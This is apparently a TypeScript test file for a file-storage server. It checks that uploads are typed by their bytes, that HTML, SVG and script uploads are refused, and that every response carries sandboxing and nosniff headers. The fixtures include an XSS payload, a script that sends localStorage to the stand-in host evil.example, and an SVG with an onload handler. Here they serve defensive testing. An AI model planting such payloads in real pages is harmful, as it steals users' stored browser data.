/*
 * Starts one test server and one signed-in user, then checks over HTTP how stored files are typed,
 * refused and served. The server and user are shared, so tests that store client files take a new
 * object path each time to stay independent. Client files go through `upload`, whose JSON answer
 * carries the download token that `mediaUrl` needs to fetch the bytes back. Company files take the
 * other route, `server.admin.putFile`, and are fetched by the address it returns. The last group
 * sends one request per kind of outcome and expects the same protective headers on each.
 */
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { call, fileBytes, newUser, startTestServer, type Session, type TestServer } from "./helpers.js";

let server: TestServer;
let user: Session;
const BUCKET = "zemlar-local.appspot.com";
/**
 * Compared for equality, so a directive added to or reordered in the server's policy fails these
 * tests. A page opened under a bare `sandbox` runs no script and gets an opaque origin, and
 * `default-src 'none'` stops it from loading anything.
 */
const SANDBOX = "sandbox; default-src 'none'";

beforeAll(async () => {
  server = await startTestServer();
  user = await newUser(server);
});
afterAll(async () => server.stop());

const text = (value: string): Uint8Array => new TextEncoder().encode(value);
/**
 * Spreads every byte into an ordinary array before joining, which suits small fixtures but not
 * large bodies.
 */
const concat = (...parts: Uint8Array[]): Uint8Array => Uint8Array.from(parts.flatMap((part) => [...part]));
/**
 * Encoding the whole path turns its slashes into %2F, so an object path such as `profiles/u/x.jpg`
 * travels as the single URL segment `profiles%2Fu%2Fx.jpg`.
 */
const objectUrl = (path: string): string => `${server.url}/v0/b/${BUCKET}/o/${encodeURIComponent(path)}`;
const mediaUrl = (path: string, token: string): string => `${objectUrl(path)}?alt=media&token=${token}`;

/**
 * Keeps two paths apart when they are made within the same millisecond, where the time alone would
 * repeat.
 */
let serial = 0;
/** A fresh grid object path, named like the app names them (".jpg", videos too). */
const gridPath = (): string => `profiles/${user.uid}/gridImages/${++serial}-${Date.now()}.jpg`;

/**
 * A null `contentType` leaves the header out, and fetch adds none of its own for a byte array, so
 * the server then sees no declared type at all.
 */
function upload(path: string, body: Uint8Array, contentType: string | null) {
  return fetch(`${server.url}/v0/b/${BUCKET}/o?name=${encodeURIComponent(path)}`, {
    method: "POST",
    headers: { authorization: `Bearer ${user.idToken}`, ...(contentType ? { "content-type": contentType } : {}) },
    body,
  });
}

/**
 * Nothing here renders this; it is only sent and compared as bytes. Run by a browser as a page of
 * the storage origin, it would read that origin's localStorage, which is why the served type and
 * headers matter.
 */
const STEAL = "<script>fetch('https://evil.example/?' + encodeURIComponent(JSON.stringify(localStorage)))</script>";

describe("client uploads are judged by their bytes", () => {
  // What the app does: no content type (the upload driver then sends application/octet-stream), ".jpg" for everything.
  it.each([
    ["a JPEG without a type", fileBytes("jpeg"), null, "image/jpeg"],
    ["a cropped JPEG sent as octet-stream", fileBytes("jpeg"), "application/octet-stream", "image/jpeg"],
    ["a PNG that claims to be a JPEG", fileBytes("png"), "image/jpeg", "image/png"],
    ["an MP4 video named .jpg", fileBytes("mp4"), null, "video/mp4"],
    ["a WebM video named .jpg", fileBytes("webm"), "image/jpeg", "video/webm"],
    ["a JPEG that claims to be HTML", fileBytes("jpeg"), "text/html", "image/jpeg"],
    ["a JPEG/HTML polyglot sent as HTML", concat(fileBytes("jpeg", 16), text(STEAL)), "text/html", "image/jpeg"],
  ])("stores %s with the type its bytes show", async (_name, body, declared, stored) => {
    const path = gridPath();
    const answer = await upload(path, body, declared);
    expect(answer.status).toBe(200);
    const metadata = (await answer.json()) as { contentType: string; downloadTokens: string };
    expect(metadata.contentType).toBe(stored);
    const media = await fetch(mediaUrl(path, metadata.downloadTokens));
    // Checked on the download as well as in the metadata, because this header is what a browser
    // acts on.
    expect(media.headers.get("content-type")).toBe(stored);
    // The content itself is not rewritten: the polyglot comes back with its HTML tail intact, and
    // only its type keeps it from being treated as a page.
    expect(new Uint8Array(await media.arrayBuffer())).toEqual(body);
  });

  it.each([
    ["HTML named .jpg, sent as text/html", text(`<!doctype html><html><body>${STEAL}`), "text/html"],
    ["HTML named .jpg, sent without a type", text(`<html>${STEAL}</html>`), null],
    ["HTML named .jpg, sent as image/jpeg", text(`<html>${STEAL}</html>`), "image/jpeg"],
    ["HTML behind a byte-order mark and blank lines", text(`\uFEFF\n\n  <script>${STEAL}</script>`), "image/png"],
    ["an SVG carrying a script", text(`<svg xmlns="http://www.w3.org/2000/svg">${STEAL}</svg>`), "image/svg+xml"],
    ["an SVG behind an XML declaration", text(`<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>`), null],
    ["XHTML", text(`<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml">${STEAL}</html>`), "application/xhtml+xml"],
    ["JavaScript", text("fetch('https://evil.example/?' + localStorage.length)"), "application/javascript"],
    ["plain text", text("nothing but words"), "text/plain"],
    ["a PDF (not a picture or a video)", fileBytes("pdf"), "application/pdf"],
    ["a ZIP", Uint8Array.from([0x50, 0x4b, 0x03, 0x04, 1, 2, 3, 4]), "application/zip"],
    ["an empty file", new Uint8Array(0), "image/jpeg"],
    ["bytes of no known type", Uint8Array.from({ length: 5000 }, (_, i) => (i * 7 + 3) % 256), "image/jpeg"],
  ])("refuses %s and keeps nothing", async (_name, body, declared) => {
    const path = gridPath();
    const answer = await upload(path, body, declared);
    // The declared type does not change the outcome: `<html>` text gets 415 whether it is sent as
    // text/html, as image/jpeg or without a type.
    expect(answer.status).toBe(415);
    expect(((await answer.json()) as { error: { code: string; message: string } }).error).toMatchObject({
      code: "invalid-argument",
      message: expect.stringContaining("pictures and videos"),
    });
    // Asked with the owner's token, so 404 means that no object exists rather than that reading it
    // was denied.
    expect((await call(server, "GET", `/v0/b/${BUCKET}/o/${encodeURIComponent(path)}`, { token: user.idToken })).status).toBe(404);
  });

  it("refuses a large HTML upload from its first bytes, without reading it all", async () => {
    const path = gridPath();
    let pulled = 0;
    const chunk = text(`<html>${STEAL}${" ".repeat(64 * 1024)}`);
    // A stream driven by `pull` hands over a chunk only when more is wanted, so `pulled` shows how
    // far the body was consumed. Chunks queued up front would hide that.
    const body = new ReadableStream<Uint8Array>({
      pull(controller) {
        // 64 MiB on offer; the server stops reading long before.
        if (pulled++ >= 1024) controller.close();
        else controller.enqueue(chunk);
      },
    });
    // Node's fetch demands `duplex: "half"` for a stream body, and the cast covers typings that
    // lack the field. No content type is sent, so the refusal rests on the bytes.
    const answer = await fetch(`${server.url}/v0/b/${BUCKET}/o?name=${encodeURIComponent(path)}`, {
      method: "POST",
      headers: { authorization: `Bearer ${user.idToken}` },
      body,
      duplex: "half",
    } as RequestInit);
    expect(answer.status).toBe(415);
    // Handing over all 1024 chunks would bring the counter to at least 1024. It also counts chunks
    // still buffered on the client side, so the exact number can vary between runs and only the
    // bound is checked.
    expect(pulled).toBeLessThan(1024);
  });

  it("keeps the stored file when an overwrite is refused", async () => {
    const path = gridPath();
    const first = (await (await upload(path, fileBytes("jpeg"), null)).json()) as { downloadTokens: string };
    // Same path as the first upload, so this is an overwrite. The refusal has to come before the
    // stored bytes, type or token are touched, since the first token must still fetch the JPEG
    // below.
    expect((await upload(path, text(`<html>${STEAL}`), "text/html")).status).toBe(415);
    const media = await fetch(mediaUrl(path, first.downloadTokens));
    expect(media.headers.get("content-type")).toBe("image/jpeg");
    expect(new Uint8Array(await media.arrayBuffer())).toEqual(fileBytes("jpeg"));
  });
});

describe("company files keep any type but open inline only as media", () => {
  // After the name come the path, the bytes, the declared type, the served type and the expected
  // disposition, where null means that the header is absent and the browser may show the file in
  // place.
  it.each([
    ["a PNG", "medias/s1/a.png", fileBytes("png"), "image/png", "image/png", null],
    ["an SVG header", "settings/header.svg", text('<svg xmlns="http://www.w3.org/2000/svg"/>'), "image/svg+xml", "image/svg+xml", null],
    ["a video", "medias/s1/v.mp4", fileBytes("mp4"), "video/mp4", "video/mp4", null],
    ["a PDF material", "trainings/t1/material.pdf", fileBytes("pdf"), "application/pdf", "application/pdf", null],
    ["an HTML file", "trainings/t1/page.html", text(`<html>${STEAL}`), "text/html", "text/html", 'attachment; filename="page.html"'],
    ["HTML declared as a PNG", "medias/s1/fake.png", text(`<html>${STEAL}`), "image/png", "text/html", 'attachment; filename="fake.png"'],
    ["a text file", "trainings/t1/notes.txt", text("notas"), "text/plain", "text/plain", 'attachment; filename="notes.txt"'],
    ["a Word document", "trainings/t1/Aula.docx", Uint8Array.from([0x50, 0x4b, 0x03, 0x04, 0, 0]), null,
      "application/vnd.openxmlformats-officedocument.wordprocessingml.document", 'attachment; filename="Aula.docx"'],
    ["bytes of no known type", "medias/s1/blob.bin", Uint8Array.from([1, 2, 3]), null, "application/octet-stream", 'attachment; filename="blob.bin"'],
  ])("serves %s", async (_name, path, body, declared, stored, disposition) => {
    // The 415 rule for client uploads does not hold on this route: HTML and unknown bytes are
    // stored too, and the download answer contains them instead. `Aula.docx` has ZIP bytes and no
    // declared type, so its Word type can only come from the name.
    const put = await server.admin.putFile(path, body, declared ?? undefined);
    const media = await fetch(put.downloadUrl);
    expect(media.status).toBe(200);
    expect(media.headers.get("content-type")).toBe(stored);
    // Keeps the first two parts of the header, so anything after the plain file name is ignored. A
    // missing header gives undefined, which becomes null to match the table.
    expect(media.headers.get("content-disposition")?.split(";").slice(0, 2).join(";") ?? null).toBe(disposition);
    expect(media.headers.get("x-content-type-options")).toBe("nosniff");
    expect(media.headers.get("content-security-policy")).toBe(SANDBOX);
  });
});

describe("every storage answer is sandboxed", () => {
  let path: string;
  let token: string;
  // Runs after the file's own `beforeAll`, so `server` and `user` are already set.
  beforeAll(async () => {
    path = gridPath();
    token = ((await (await upload(path, fileBytes("jpeg"), null)).json()) as { downloadTokens: string }).downloadTokens;
  });

  // The requests are wrapped in functions because this table is built while tests are collected,
  // before any `beforeAll` has run. Calling fetch directly here would read `server`, `path` and
  // `token` while they are still undefined.
  it.each([
    ["a download", () => fetch(mediaUrl(path, token)), 200],
    ["a range", () => fetch(mediaUrl(path, token), { headers: { range: "bytes=0-9" } }), 206],
    ["a range past the end", () => fetch(mediaUrl(path, token), { headers: { range: "bytes=5000-" } }), 416],
    ["a HEAD", () => fetch(mediaUrl(path, token), { method: "HEAD" }), 200],
    ["a wrong token", () => fetch(mediaUrl(path, "A".repeat(32))), 403],
    ["metadata", () => fetch(objectUrl(path), { headers: { authorization: `Bearer ${user.idToken}` } }), 200],
    ["missing metadata", () => fetch(objectUrl(`profiles/${user.uid}/none.jpg`), { headers: { authorization: `Bearer ${user.idToken}` } }), 404],
    ["another bucket", () => fetch(`${server.url}/v0/b/other/o/x?alt=media&token=t`), 404],
    ["an upload", () => upload(gridPath(), fileBytes("png"), null), 200],
    ["a refused upload", () => upload(gridPath(), text("<html>"), "text/html"), 415],
    ["an anonymous upload", () => fetch(`${server.url}/v0/b/${BUCKET}/o?name=x.jpg`, { method: "POST", body: fileBytes("jpeg") }), 401],
  ])("%s", async (_name, request, status) => {
    const answer = await request();
    expect(answer.status).toBe(status);
    expect(answer.headers.get("x-content-type-options")).toBe("nosniff");
    expect(answer.headers.get("content-security-policy")).toBe(SANDBOX);
    const body = await answer.text();
    // `toEqual` allows no further fields, so a failure that leaked extra detail beside the code
    // and message would fail here.
    if (status >= 400) {
      // Failures answer the one error shape.
      expect(JSON.parse(body)).toEqual({ error: { code: expect.any(String), message: expect.any(String) } });
    }
  });
});
